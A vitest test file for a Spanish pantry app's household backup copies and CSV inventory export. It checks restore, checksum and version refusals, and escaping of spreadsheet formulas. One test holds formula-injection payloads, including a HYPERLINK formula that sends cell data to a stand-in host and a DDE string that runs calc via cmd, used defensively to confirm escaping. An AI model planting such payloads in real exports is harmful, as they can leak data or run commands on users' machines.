import Papa from 'papaparse';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { CopyRefusedError, type HouseholdCopyContent } from '../../application/household-copy.ts';
import { computeInsights } from '../../application/pantry-insights.ts';
import { Barcode } from '../../domain/catalog/barcode.ts';
import { Location, Store } from '../../domain/catalog/named-list.ts';
import { Product } from '../../domain/catalog/product.ts';
import { ProductMergeSaved } from '../../domain/events/catalog-event.ts';
import {
  BatchAdded,
  BatchAdjusted,
  BatchConsumed,
  BatchDiscarded,
  BatchMoved,
} from '../../domain/events/stock-event.ts';
import { contextFactory } from '../../domain/events/testing/contexts.ts';
import { LOCAL_HOUSEHOLD_ID } from '../../domain/household.ts';
import { DateTime } from '../../domain/value/date-time.ts';
import { Money } from '../../domain/value/money.ts';
import { Quantity } from '../../domain/value/quantity.ts';
import { LocationRepository } from '../catalog/location-repository.ts';
import { StoreRepository } from '../catalog/named-list-repositories.ts';
import { LocalProductRepository } from '../catalog/product-repository.ts';
import { decode } from '../log/event-codec.ts';
import { HouseholdLog } from '../log/household-log.ts';
import { LocalStockHistory } from '../log/stock-history-store.ts';
import type { VarelDatabase } from '../sqlite/database.ts';
import { testRecorder } from '../testing/catalog-recorder.ts';
import { temporaryDatabase } from '../testing/temporary-database.ts';
import { LocalHouseholdArchive } from './household-archive.ts';
import { checkCopy, writeCopy } from './household-copy-format.ts';

interface Device {
  readonly database: VarelDatabase;
  readonly store: HouseholdLog;
  readonly archive: LocalHouseholdArchive;
  readonly dispose: () => Promise<void>;
}

function device(): Device {
  const { database, dispose } = temporaryDatabase();
  const store = new HouseholdLog(database);
  return { database, store, archive: new LocalHouseholdArchive(database, store), dispose };
}

let source: Device;
let fresh: Device;
beforeEach(async () => {
  context = contextFactory(DateTime.local(2026, 3, 29, 1, 30));
  source = device();
  fresh = device();
  await seed(source);
});
afterEach(async () => {
  await source.dispose();
  await fresh.dispose();
});

let context: ReturnType<typeof contextFactory>;

/** A catalogue made through the repositories, so that the log holds its snapshots, and a few batches. */
async function seed({ database, store }: Device): Promise<void> {
  const recorder = testRecorder(database, () => DateTime.local(2026, 3, 28, 9));
  const locations = new LocationRepository(database, recorder);
  await locations.save(
    new Location({ id: 'nevera', householdId: LOCAL_HOUSEHOLD_ID, name: 'Nevera', position: 10 }),
  );
  await locations.save(
    new Location({ id: 'despensa', householdId: LOCAL_HOUSEHOLD_ID, name: 'Despensa', position: 20 }),
  );
  await new StoreRepository(database, recorder).save(
    new Store({ id: 's1', householdId: LOCAL_HOUSEHOLD_ID, name: 'Frutería Ana', position: 10 }),
  );
  await new LocalProductRepository(database, recorder).save(
    new Product({
      id: 'leche',
      householdId: LOCAL_HOUSEHOLD_ID,
      name: 'Leche; entera',
      updatedAt: DateTime.local(2026, 2, 2, 3, 40),
      barcode: new Barcode('8410000000016'),
      brand: 'Pascual',
      format: '1 l',
    }),
  );
  await store.record([
    BatchAdded.from(context(), {
      batchId: 'b1',
      productId: 'leche',
      quantity: new Quantity(2.5),
      locationId: 'nevera',
      expiryKind: 'useBy',
      expiryDate: DateTime.local(2026, 4, 2),
      unitPrice: new Money(119),
      storeId: 's1',
    }),
    BatchAdded.from(context(DateTime.local(2026, 3, 30, 9)), {
      batchId: 'b2',
      productId: 'arroz',
      quantity: new Quantity(3),
      locationId: 'despensa',
      expiryKind: 'bestBefore',
      expiryDate: undefined,
      unitPrice: Money.zero,
    }),
    BatchConsumed.from(context(), 'b1', new Quantity(0.5)),
    BatchAdjusted.from(context(), 'b1', new Quantity(2.5)),
    BatchMoved.from(context(), 'b2', 'nevera'),
    BatchDiscarded.from(context(), 'b2', Quantity.units(1), 'spoiled'),
  ]);
}

const rowsOf = async (database: VarelDatabase, table: Table) =>
  (await database.kysely.selectFrom(table).selectAll().execute()).map((row) => {
    const { sequence: _sequence, synced_at: _synced, ...rest } = row as Record<string, unknown>;
    return rest;
  });

const figures = async (database: VarelDatabase) =>
  computeInsights(await new LocalStockHistory(database).read(), DateTime.local(2026, 3, 31, 12));

/** A recorder of catalogue changes made at `now`, with event ids of its own. */
function recorderAt(database: VarelDatabase, now: DateTime, prefix: string) {
  const contexts = contextFactory(now, prefix);
  return { log: new HouseholdLog(database), context: () => contexts() };
}

type Table = 'batch_rows' | 'product_rows' | 'location_rows' | 'store_rows' | 'stock_event_rows';
const TABLES: readonly Table[] = [
  'batch_rows',
  'product_rows',
  'location_rows',
  'store_rows',
  'stock_event_rows',
];

describe('a copy of the household', () => {
  it('is the same text twice, and brings the same log, catalogue, pantry and figures to a fresh device', async () => {
    // An event of a later version travels too, as the log keeps it.
    await source.store.record([
      decode({
        eventId: 'later-1',
        householdId: LOCAL_HOUSEHOLD_ID,
        userId: 'otro',
        occurredAt: DateTime.local(2026, 3, 31),
        type: 'ListItemSaved',
        schemaVersion: 1,
        payload: '{"id":"x1","quantity":2.0}',
      }),
    ]);
    const text = await source.archive.copyText('casa-1');
    expect(await source.archive.copyText('casa-1')).toBe(text);

    const content = await checkCopy(text);
    expect(content.events.map((event) => event.type)).toEqual([
      'LocationSaved',
      'LocationSaved',
      'StoreSaved',
      'ProductSaved',
      'BatchAdded',
      'BatchAdded',
      'BatchConsumed',
      'BatchAdjusted',
      'BatchMoved',
      'BatchDiscarded',
      'ListItemSaved',
    ]);
    expect(content.events[4]).toEqual({
      eventId: 'e1',
      userId: 'usuario-local',
      occurredAt: '2026-03-29T00:30:00.000Z',
      type: 'BatchAdded',
      schemaVersion: 3,
      payload: expect.stringContaining('"batchId":"b1"'),
    });
    expect(await fresh.archive.restore(content)).toBe(11);
    for (const table of TABLES) {
      expect(await rowsOf(fresh.database, table)).toEqual(await rowsOf(source.database, table));
    }
    expect(await figures(fresh.database)).toEqual(await figures(source.database));

    // New events wait to be sent to the household; a second import adds nothing.
    expect(await fresh.store.pendingPush()).toHaveLength(11);
    expect(await fresh.archive.restore(content)).toBe(0);
    expect(await rowsOf(fresh.database, 'stock_event_rows')).toHaveLength(11);
  });

  it('brings an event this version cannot read as the log keeps it, set aside, and everything else', async () => {
    const text = await rewritten((content) => ({
      ...content,
      events: content.events.map((event) =>
        event.type === 'BatchConsumed' ? { ...event, payload: '{"batchId":"b1","quantity":-1.0}' } : event,
      ),
    }));
    expect(await fresh.archive.restore(await checkCopy(text))).toBe(10);
    expect((await fresh.store.setAsideEvents()).map((change) => [change.type, change.reason])).toEqual([
      ['BatchConsumed', 'unreadable'],
    ]);
    // Without the spend of 0.5, the correction to 2.5 still holds.
    expect(await rowsOf(fresh.database, 'batch_rows')).toEqual(await rowsOf(source.database, 'batch_rows'));
  });

  it('holds the catalogue and the lists as they are', async () => {
    const content = await checkCopy(await source.archive.copyText('casa-1'));
    expect(content.products).toEqual([
      {
        id: 'leche',
        name: 'Leche; entera',
        barcode: '8410000000016',
        brand: 'Pascual',
        format: '1 l',
        categoryId: null,
        updatedAt: '2026-02-02T02:40:00.000Z',
        deletedAt: null,
      },
    ]);
    expect(content.locations.map((entry) => entry.name)).toEqual(['Nevera', 'Despensa']);
    expect(content.stores).toEqual([{ id: 's1', name: 'Frutería Ana', position: 10, deletedAt: null }]);
  });

  it('brings renames: the newer snapshot of an entry wins on either side', async () => {
    const recorder = recorderAt(fresh.database, DateTime.local(2026, 4, 1, 9), 'aqui-');
    // The fresh device renamed the shop after the copy's snapshot; the copy renamed the product later.
    await new StoreRepository(fresh.database, recorder).save(
      new Store({ id: 's1', householdId: LOCAL_HOUSEHOLD_ID, name: 'Frutería de Ana', position: 10 }),
    );
    await new LocalProductRepository(
      source.database,
      recorderAt(source.database, DateTime.local(2026, 4, 2), 'alli-'),
    ).save(
      new Product({
        id: 'leche',
        householdId: LOCAL_HOUSEHOLD_ID,
        name: 'Leche semidesnatada',
        updatedAt: DateTime.local(2026, 4, 2),
      }),
    );
    await fresh.archive.restore(await checkCopy(await source.archive.copyText('casa-1')));
    const names = async (table: 'store_rows' | 'product_rows') =>
      (await fresh.database.kysely.selectFrom(table).select('name').execute()).map((row) => row.name);
    expect(await names('store_rows')).toEqual(['Frutería de Ana']);
    expect(await names('product_rows')).toEqual(['Leche semidesnatada']);
  });
});

describe("the reminder settings of the copy's phone", () => {
  it('travel in the copy and read back; a copy of the first version, without them, still reads', async () => {
    const settings = {
      hour: 21,
      useByDays: 2,
      bestBeforeDays: 10,
      summary: 'daily' as const,
      mutedProducts: ['leche'],
    };
    const text = await source.archive.copyText('casa-1', settings);
    expect(text).toContain(
      '"reminderSettings":{"hour":21,"useByDays":2,"bestBeforeDays":10,"summary":"daily","mutedProducts":["leche"]}',
    );
    expect((await checkCopy(text)).reminderSettings).toEqual(settings);

    // The first version of the format, as apps before these settings wrote it.
    const plain = await source.archive.copyText('casa-1');
    const blank = plain
      .replace('"version":2', '"version":1')
      .replace(/"checksum":"[0-9a-f]+"/, '"checksum":""');
    const digest = await crypto.subtle.digest('SHA-256', new TextEncoder().encode(blank));
    const hex = [...new Uint8Array(digest)].map((byte) => byte.toString(16).padStart(2, '0')).join('');
    const first = await checkCopy(blank.replace('"checksum":""', `"checksum":"${hex}"`));
    expect(first.reminderSettings).toBeUndefined();
    expect(first.events.length).toBeGreaterThan(0);
  });
});

/** The copy's text with its content changed, written with a checksum of its own. */
async function rewritten(change: (content: HouseholdCopyContent) => HouseholdCopyContent): Promise<string> {
  return writeCopy(change(await checkCopy(await source.archive.copyText('casa-1'))));
}

async function refusal(text: Promise<string> | string): Promise<string> {
  try {
    await checkCopy(await text);
  } catch (error) {
    if (error instanceof CopyRefusedError) return error.reason;
    throw error;
  }
  throw new Error('the copy was accepted');
}

describe('a file that is not a copy this version can read', () => {
  it.each([
    ['not JSON', async () => 'hola', /no es un JSON completo/i],
    [
      'truncated',
      async () => {
        const text = await source.archive.copyText('casa-1');
        return text.slice(0, Math.floor(text.length / 2));
      },
      /no es un JSON completo/i,
    ],
    ['another JSON file', async () => '{"events":[]}', /formato de las copias de Varel/],
    [
      'of a newer format version',
      async () => (await source.archive.copyText('casa-1')).replace('"version":2', '"version":3'),
      /versión más nueva de Varel \(formato 3\)/,
    ],
    [
      'with one payload altered by hand',
      async () => {
        const text = await source.archive.copyText('casa-1');
        const altered = text.replace('\\"quantity\\":0.5', '\\"quantity\\":0.25');
        expect(altered).not.toBe(text);
        return altered;
      },
      /suma de control no coincide/,
    ],
    [
      'with an event of a time that does not exist',
      () =>
        rewritten((content) => ({
          ...content,
          events: content.events.map((event, index) =>
            index === 0 ? { ...event, occurredAt: '2026-02-30T10:00:00Z' } : event,
          ),
        })),
      /^El movimiento 1 no es válido: su fecha/,
    ],
    [
      'with one event twice',
      () => rewritten((content) => ({ ...content, events: [...content.events, content.events[0]!] })),
      /^El movimiento 11 repite el id snapshot-1/,
    ],
    [
      'with a product whose code is wrong',
      () =>
        rewritten((content) => ({
          ...content,
          products: content.products.map((product) => ({ ...product, barcode: '8410000000011' })),
        })),
      /^El producto 1 no es válido: su código de barras/,
    ],
  ])('is refused when %s, with the reason', async (_name, file, reason) => {
    expect(await refusal(file())).toMatch(reason);
  });

  it('says so in the headline of the refusal', () => {
    expect(new CopyRefusedError('está cortado').message).toBe(
      'Este archivo no es una copia de Varel que se pueda leer: está cortado',
    );
  });
});

describe('the inventory', () => {
  it('opens with a CSV parser into one row per live batch, with decimal commas and Spanish dates', async () => {
    const text = await source.archive.inventoryCsv();
    expect(text.startsWith('\ufeff')).toBe(true);
    const { data, errors } = Papa.parse<string[]>(text.slice(1), { delimiter: ';', skipEmptyLines: true });
    expect(errors).toEqual([]);
    expect(data).toEqual([
      [
        'Producto',
        'Marca',
        'Ubicación',
        'Cantidad',
        'Caduca el',
        'Tipo de fecha',
        'Precio por unidad (€)',
        'Tienda',
        'Añadido el',
      ],
      [
        'Leche; entera',
        'Pascual',
        'Nevera',
        '2,5',
        '02/04/2026',
        'Caducidad',
        '1,19',
        'Frutería Ana',
        '29/03/2026',
      ],
      ['Producto sin nombre', '', 'Nevera', '2', '', '', '', '', '30/03/2026'],
    ]);
  });

  it('writes every cell a spreadsheet would take for a formula as text, with the leading apostrophe', async () => {
    const formulas = [
      '=HYPERLINK("http://x.example/?"&A1;"Pulsa")',
      "+cmd|' /C calc'!A0",
      '@SUM(A1)',
      '-2+3',
      '\uff1d1+1',
    ];
    const recorder = recorderAt(source.database, DateTime.local(2026, 3, 28, 9), 'formula-');
    const products = new LocalProductRepository(source.database, recorder);
    await new StoreRepository(source.database, recorder).save(
      new Store({ id: 's2', householdId: LOCAL_HOUSEHOLD_ID, name: '=1+1', position: 20 }),
    );
    for (const [index, name] of formulas.entries()) {
      await products.save(
        new Product({
          id: `f${index}`,
          householdId: LOCAL_HOUSEHOLD_ID,
          name,
          brand: '@marca',
          updatedAt: DateTime.local(2026, 3, 28, 9),
        }),
      );
      await source.store.record([
        BatchAdded.from(context(), {
          batchId: `fb${index}`,
          productId: `f${index}`,
          quantity: new Quantity(1),
          locationId: 'nevera',
          expiryKind: 'useBy',
          expiryDate: undefined,
          unitPrice: Money.zero,
          storeId: 's2',
        }),
      ]);
    }
    const { data, errors } = Papa.parse<string[]>((await source.archive.inventoryCsv()).slice(1), {
      delimiter: ';',
      skipEmptyLines: true,
    });
    expect(errors).toEqual([]);
    const written = data.filter((row) => row[1] === "'@marca");
    expect(written.map((row) => row[0]).sort()).toEqual(formulas.map((name) => `'${name}`).sort());
    expect(written.map((row) => row[7])).toEqual(formulas.map(() => "'=1+1"));
    // The figures and names that are no formula stay as they were.
    expect(data.find((row) => row[0] === 'Leche; entera')?.slice(1, 4)).toEqual(['Pascual', 'Nevera', '2,5']);
  });

  it('lists a batch of a product merged into another under that other', async () => {
    const merge = { productId: 'arroz', householdId: LOCAL_HOUSEHOLD_ID, intoId: 'leche' };
    await source.store.record([ProductMergeSaved.from(context(), merge, DateTime.local(2026, 3, 31))]);
    const { data } = Papa.parse<string[]>((await source.archive.inventoryCsv()).slice(1), {
      delimiter: ';',
      skipEmptyLines: true,
    });
    expect(data.slice(1).map((row) => [row[0], row[3]])).toEqual([
      ['Leche; entera', '2,5'],
      ['Leche; entera', '2'],
    ]);
  });
});
